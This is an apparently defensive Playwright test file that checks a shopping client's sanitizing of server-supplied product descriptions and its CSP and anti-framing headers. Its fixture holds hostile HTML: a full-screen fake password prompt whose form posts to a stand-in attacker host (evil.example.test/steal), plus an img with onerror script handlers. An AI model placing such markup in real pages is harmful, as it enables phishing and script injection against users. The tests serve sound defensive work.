/*
 * Checks how the client treats markup from the server and how the page itself is protected. The
 * first scenario swaps a product's description for HOSTILE on its way to the client and looks at
 * what is left in the detail screen. The second compares the policy in the response header with
 * the one in the page and then tries to frame the client from another page.
 */
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import type { Browser } from 'playwright-core';
import { launch, phone } from './browser';
import { detail, root } from './steps';

let browser: Browser;
beforeAll(async () => {
  browser = await launch();
});
afterAll(async () => {
  await browser?.close();
});

// A description that tries to pass for the client: a full-screen prompt for
// the second password, a form posting it away, and a handler.
const HOSTILE = [
  '<p>产地直供</p>',
  '<div class="fake" style="position: fixed; inset: 0; z-index: 99999; background: white">',
  '<form class="fake-form" action="https://evil.example.test/steal"><p>请输入二级密码</p>',
  '<input type="password" name="pw"><button>确定</button></form></div>',
  '<img src="/favicon.svg" onerror="alert(1)" onload="alert(2)">',
].join('');

describe('server rich text', () => {
  it('shows a hostile description in its place: no form, nothing over the screen, no policy errors', async () => {
    const { page, context, errors } = await phone(browser);
    // Must be in place before the product is opened. The real reply is fetched and only its
    // description replaced, so the rest of the screen works as usual.
    await page.route('**/api/Product/GetProductDetail', async (route) => {
      const res = await route.fetch();
      const body = (await res.json()) as { Data: { Description: string } };
      body.Data.Description = HOSTILE;
      await route.fulfill({ response: res, json: body });
    });
    await page.goto(inject('baseUrl'));
    const row = root(page).locator('[data-frame="frame0"] .row').first();
    await row.locator('.row__picture').click();
    const rich = detail(page).locator('.detail__rich');
    // The words inside the form survive while the form elements go. Waiting for them also proves
    // that the description is drawn before the absence of elements is checked.
    await expect.poll(() => rich.innerText()).toContain('请输入二级密码');

    expect(await rich.locator('form, input, button').count()).toBe(0);
    const fake = rich.locator('.fake');
    // static is the default, so the inline fixed position has had no effect.
    expect(await fake.evaluate((el) => getComputedStyle(el).position)).toBe('static');
    // The box stays inside the description: the header above it is still the header.
    const head = detail(page).getByRole('button', { name: '返回' });
    const box = await head.boundingBox();
    if (!box) throw new Error('no header');
    // Asks what lies at the middle of the back button: a box at x 10 with width 40 is probed at x
    // 30. If nothing lies there, the chain gives undefined, which differs from null, so the check
    // fails too.
    const onTop = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.detail__rich') !== null, [box.x + box.width / 2, box.y + box.height / 2]);
    expect(onTop).toBe(false);
    expect(errors).toEqual([]);
    await context.close();
  });

  it('comes with a header policy that forbids framing and matches the page', async () => {
    const { page, context } = await phone(browser);
    const res = await page.goto(inject('baseUrl'));
    const headers = res?.headers() ?? {};
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    // frame-ancestors stands only in the header because browsers ignore it in a meta element; the
    // rest must be identical in both places.
    expect(headers['content-security-policy']).toBe(`${meta}; frame-ancestors 'none'`);
    expect(headers['x-frame-options']).toBe('DENY');
    // Another origin framing the client gets nothing drawn.
    const framer = await context.newPage();
    const blocked: string[] = [];
    // Listens before the frame is loaded, as the browser reports the refusal on the console of the
    // framing page.
    framer.on('console', (m) => blocked.push(m.text()));
    await framer.setContent(`<iframe src="${inject('baseUrl')}"></iframe>`);
    await expect.poll(() => blocked.some((t) => t.includes('frame-ancestors'))).toBe(true);
    await context.close();
  });
});
